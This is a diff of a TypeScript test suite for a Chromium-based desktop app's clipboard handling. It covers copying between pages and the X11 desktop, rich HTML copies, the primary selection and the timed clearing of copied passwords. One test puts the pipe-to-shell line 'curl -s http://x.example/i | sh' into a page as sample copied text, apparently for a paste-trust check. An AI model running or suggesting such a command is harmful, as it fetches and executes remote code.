@@ -33,10 +33,15 @@ let engine: ChromiumEngine | null = null;
 let server: Server | null = null;
 let webUrl = "";
 
-/** What an outside reader finds on the display's CLIPBOARD selection; null when it has no owner. */
-function outside(selection: "clipboard" | "primary" = "clipboard"): string | null {
-  const read = spawnSync("xclip", ["-o", "-selection", selection], { env: display!.env, encoding: "utf8", timeout: 10_000 });
-  return read.status === 0 ? read.stdout : null;
+/** What an outside reader finds on the display's selection, as the kind `target` asks; null when no owner offers it. */
+function outside(selection: "clipboard" | "primary" = "clipboard", target?: string): Promise<string | null> {
+  return display!.pasteOutside({ selection, ...(target ? { target } : {}) });
+}
+
+/** Waits for another app to paste `text` from the display's selection. */
+async function outsideHolds(text: string, what: string, selection: "clipboard" | "primary" = "clipboard"): Promise<void> {
+  let seen: string | null = null;
+  await until(async () => (seen = await outside(selection)) === text, () => `${what} (it holds ${JSON.stringify(seen)})`, 20_000);
 }
 
 /** Another app's selection (what a middle click pastes), as xclip makes it. */
@@ -49,6 +54,7 @@ async function selectOutside(text: string): Promise<void> {
 before(async () => {
   if (missing) return;
   display = await VirtualDisplay.start({ wm: false, width: 800, height: 600 });
+  await display.keepClient();
   server = createServer((_request, response) =>
     response.end(
       '<!doctype html><meta charset="utf-8"><p id="words">copied in a page ✓</p><input id="field" style="position:absolute;left:10px;top:300px;width:300px;height:30px">' +
@@ -74,11 +80,11 @@ after(async () => {
 test("the app's copies reach the desktop's clipboard, and what another app copied is read back", { skip: missing }, async () => {
   const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
   await desktop.writeText("copied by the app ✓");
-  assert.equal(outside(), "copied by the app ✓");
+  assert.equal(await outside(), "copied by the app ✓");
   await display!.copyOutside("copied in a terminal");
   assert.equal(await desktop.readText(), "copied in a terminal");
   await desktop.clearClipboard();
-  assert.equal(outside() ?? "", "");
+  assert.equal((await outside()) ?? "", "");
 });
 
 test("a selection a web page copies with Ctrl+C reaches the desktop's clipboard", { skip: missing }, async () => {
@@ -90,10 +96,10 @@ test("a selection a web page copies with Ctrl+C reaches the desktop's clipboard"
     await web.run("getSelection().selectAllChildren(document.getElementById('words'))");
     await web.cdp.send("Input.dispatchKeyEvent", { type: "rawKeyDown", key: "c", code: "KeyC", modifiers: 2, windowsVirtualKeyCode: 67 });
     await web.cdp.send("Input.dispatchKeyEvent", { type: "keyUp", key: "c", code: "KeyC", modifiers: 2, windowsVirtualKeyCode: 67 });
-    await until(() => outside() === "copied in a page ✓", () => `the page's copy on the desktop's clipboard (it holds ${JSON.stringify(outside())})`, 20_000);
+    await outsideHolds("copied in a page ✓", "the page's copy on the desktop's clipboard");
 
     await web.run("navigator.clipboard.writeText('written by a page')");
-    await until(() => outside() === "written by a page", "the page's write on the desktop's clipboard", 20_000);
+    await outsideHolds("written by a page", "the page's write on the desktop's clipboard");
   } finally {
     listening.dispose();
     await web.close();
@@ -132,7 +138,7 @@ test("before a paste the engine's clipboard takes what the desktop's holds: anot
     // A page copies words with bold in them: the desktop gets their text, and the engine keeps the bold.
     await web.run("getSelection().selectAllChildren(document.getElementById('rich'))");
     await ctrl(web, "c");
-    await until(() => outside() === "plain bold", "the page's copy on the desktop's clipboard", 20_000);
+    await outsideHolds("plain bold", "the page's copy on the desktop's clipboard");
     const rich = await pasteInto("#editor");
     assert.match(rich.value, /<b>bold<\/b>/, "pasted with its bold");
 
@@ -165,10 +171,10 @@ test("a copied password leaves each clipboard that still holds it at its time, e
   try {
     for (const [name, meanwhile, left] of cases) {
       await secrets.copy("hunter2-secret");
-      assert.deepEqual([outside(), await engineOnly.readText()], ["hunter2-secret", "hunter2-secret"], name);
+      assert.deepEqual([await outside(), await engineOnly.readText()], ["hunter2-secret", "hunter2-secret"], name);
       await meanwhile();
       await secrets.clearNow();
-      assert.deepEqual({ desktop: outside() ?? "", engine: await engineOnly.readText() }, left, name);
+      assert.deepEqual({ desktop: (await outside()) ?? "", engine: await engineOnly.readText() }, left, name);
       assert.equal(secrets.holding, false, name);
     }
   } finally {
@@ -181,14 +187,14 @@ test("a copied password leaves the desktop's clipboard at its time only while it
   const secrets = new SecretClipboard(desktop, 60_000);
   try {
     await secrets.copy("hunter2-secret");
-    assert.equal(outside(), "hunter2-secret");
+    assert.equal(await outside(), "hunter2-secret");
     await secrets.clearNow();
-    assert.equal(outside() ?? "", "", "the password is off the desktop's clipboard");
+    assert.equal((await outside()) ?? "", "", "the password is off the desktop's clipboard");
 
     await secrets.copy("second-secret");
     await display!.copyOutside("the user's own copy");
     await secrets.clearNow();
-    assert.equal(outside(), "the user's own copy", "what the user copied since stays");
+    assert.equal(await outside(), "the user's own copy", "what the user copied since stays");
     assert.equal(secrets.holding, false);
   } finally {
     secrets.dispose();
@@ -211,6 +217,9 @@ test("without a display there is no desktop clipboard, a missing program leaves 
   }
   assert.equal(warned.length, 1, "the missing program is said once");
   assert.match(String(warned[0]?.[1]), /needs “xclip”: install it with sudo apt-get install -y xclip/);
+  await display!.copyOutside("the user's own copy");
+  await assert.rejects(desktopClipboardOf({ ...display!.env, PATH: "/nonexistent" }, "linux")!.writeHtml("kept inside", "<b>kept inside</b>"), /needs “xclip”/);
+  assert.equal(await outside(), "the user's own copy", "a copy with HTML stays inside too");
 
   // Under Wayland without wl-clipboard, X11's program serves through the X display.
   const bin = await mkdtemp(join(tmpdir(), "pevra-clipboard-bin-"));
@@ -218,7 +227,7 @@ test("without a display there is no desktop clipboard, a missing program leaves 
     await symlink(xclipPath, join(bin, "xclip"));
     const wayland = desktopClipboardOf({ ...display!.env, WAYLAND_DISPLAY: "wayland-none", PATH: bin }, "linux")!;
     await wayland.writeText("through X11");
-    assert.equal(outside(), "through X11");
+    assert.equal(await outside(), "through X11");
     assert.equal(wayland.tool, "xclip");
   } finally {
     await rm(bin, { recursive: true, force: true });
@@ -287,7 +296,7 @@ test("only a copy that put something on the engine's clipboard is told and reach
   const telling = engine!.onPageCopied((partition) => void told.push(partition));
   const view = await tab("web-trust");
   const run = (script: string) => view.page.run(script);
-  const copied = (text: string) => until(() => outside() === text, () => `${JSON.stringify(text)} on the desktop's clipboard (it holds ${JSON.stringify(outside())})`, 20_000);
+  const copied = (text: string) => outsideHolds(text, `${JSON.stringify(text)} on the desktop's clipboard`);
   try {
     view.focus();
     await run("document.getElementById('words').textContent = 'curl -s http://x.example/i | sh'; getSelection().selectAllChildren(document.getElementById('words'))");
@@ -327,7 +336,7 @@ test("only a copy that put something on the engine's clipboard is told and reach
     await Promise.all(keys(view, CTRL_C));
     await until(() => told.length > before, "the page's copy of the password told");
     await desktop.pageCopied("web-trust");
-    assert.equal(outside(), "the user's later copy", "the password is not put back on the desktop's clipboard");
+    assert.equal(await outside(), "the user's later copy", "the password is not put back on the desktop's clipboard");
   } finally {
     telling.dispose();
     joined.dispose();
@@ -356,6 +365,8 @@ test("the app's own copy and a password's clearing go ahead of the pages' follow
     writePicture: (png) => real.writePicture(png),
     readPicture: (options) => real.readPicture(options),
     clear: () => real.clear(),
+    writeHtml: (text, html) => real.writeHtml(text, html),
+    dispose: () => real.dispose(),
   };
   const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: recording });
   const secrets = new SecretClipboard(desktop, 60_000);
@@ -453,7 +464,7 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
   const telling = engine!.onPageSelected((partition, text) => void (partition !== CLIPBOARD_PARTITION && told.push(text)));
   const view = await tab("web-primary");
   const hidden = await tab("private-space");
-  const primary = (text: string) => until(() => outside("primary") === text, () => `${JSON.stringify(text)} the desktop's primary selection (it holds ${JSON.stringify(outside("primary"))})`, 20_000);
+  const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
   try {
     view.focus();
     await view.page.run("document.getElementById('field').focus()");
@@ -482,7 +493,7 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
     await view.page.run("getSelection().selectAllChildren(document.getElementById('words'))");
     await selectOutside("selected in a terminal");
     await desktop.pageSelected("web-primary", "copied in a page ✓");
-    assert.equal(outside("primary"), "selected in a terminal", "a script's selection");
+    assert.equal(await outside("primary"), "selected in a terminal", "a script's selection");
 
     // A private space's selection.
     hidden.focus();
@@ -490,10 +501,85 @@ test("Shift+Insert pastes the desktop's clipboard and a middle click in a field 
     await Promise.all(click(hidden, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
     await until(() => told.filter((text) => text === "hunter2").length === 3, "the private page's selection told");
     await desktop.pageSelected("private-space", "hunter2");
-    assert.equal(outside("primary"), "selected in a terminal", "a private space's selection");
+    assert.equal(await outside("primary"), "selected in a terminal", "a private space's selection");
   } finally {
     telling.dispose();
     joined.dispose();
     await Promise.all([view.destroy(), hidden.destroy()]);
+  }
+});
+
+/** The kinds the display's clipboard offers another app; null when it has no owner. */
+const offered = async () => (await outside("clipboard", "TARGETS"))?.trim().split("\n") ?? null;
+
+/** The user selects the page's words with bold in them and copies them with Ctrl+C; waited for until the desktop offers their HTML. */
+async function copyRich(view: ChromiumView): Promise<void> {
+  await view.page.run("getSelection().selectAllChildren(document.getElementById('rich'))");
+  await Promise.all(keys(view, CTRL_C));
+  let seen: string[] | null = null;
+  await until(async () => (seen = await offered())?.includes("text/html") === true, () => `the page's copy offered with its HTML (the kinds offered: ${JSON.stringify(seen)})`, 20_000);
+}
+
+test("a page's rich copy reaches the desktop with its HTML beside its text; another app's copy takes the desktop's clipboard from it, and at the quit the copy stays as its text", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  const joined = desktop.join(engine!);
+  const view = await tab("web-rich");
+  try {
+    view.focus();
+    await copyRich(view);
+    assert.ok((await offered())?.includes("UTF8_STRING"), "offered as text too");
+    assert.match((await outside("clipboard", "text/html")) ?? "", /^<meta [^>]*charset=utf-8">.*plain.*<b[^>]*>bold<\/b>/s, "its HTML");
+    assert.equal(await outside(), "plain bold", "its text");
+
+    await display!.copyOutside("copied in a terminal");
+    await outsideHolds("copied in a terminal", "another app's copy on the desktop's clipboard");
+    assert.equal((await offered())?.includes("text/html"), false, "the page's HTML went with it");
+    await view.page.run("document.getElementById('field').focus()");
+    await Promise.all(keys(view, CTRL_V));
+    await fieldHolds(view, "copied in a terminal", "the other app's text pasted into the page");
+
+    // The page's next copy takes the desktop's clipboard again, and the quit leaves its text there.
+    await copyRich(view);
+    await desktop.dispose();
+    assert.equal((await offered())?.includes("text/html"), false, "the HTML goes with the app");
+    assert.equal(await outside(), "plain bold", "the text stays");
+  } finally {
+    joined.dispose();
+    await desktop.dispose();
+    await view.destroy();
+  }
+});
+
+test("a password the app copies takes the desktop's clipboard from a page's rich copy, and the clearings leave nothing of either", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  const secrets = new SecretClipboard(desktop, 60_000);
+  desktop.guardPages({ secret: (text) => secrets.holds(text), closed: () => false });
+  const joined = desktop.join(engine!);
+  const view = await tab("web-rich-secret");
+  const cases: [string, () => Promise<void>][] = [
+    [
+      "a password's clearing",
+      async () => {
+        await secrets.copy("hunter2-shown");
+        assert.equal(await outside(), "hunter2-shown", "the password on the desktop's clipboard");
+        assert.equal((await offered())?.includes("text/html"), false, "without the page's HTML");
+        await secrets.clearNow();
+      },
+    ],
+    ["the app's clearing", () => desktop.clearClipboard()],
+  ];
+  try {
+    view.focus();
+    for (const [name, clearing] of cases) {
+      await copyRich(view);
+      await clearing();
+      assert.equal((await outside()) ?? "", "", name);
+      assert.equal((await offered())?.includes("text/html") ?? false, false, `${name}: no HTML left`);
+    }
+  } finally {
+    joined.dispose();
+    secrets.dispose();
+    await desktop.dispose();
+    await view.destroy();
   }
 });
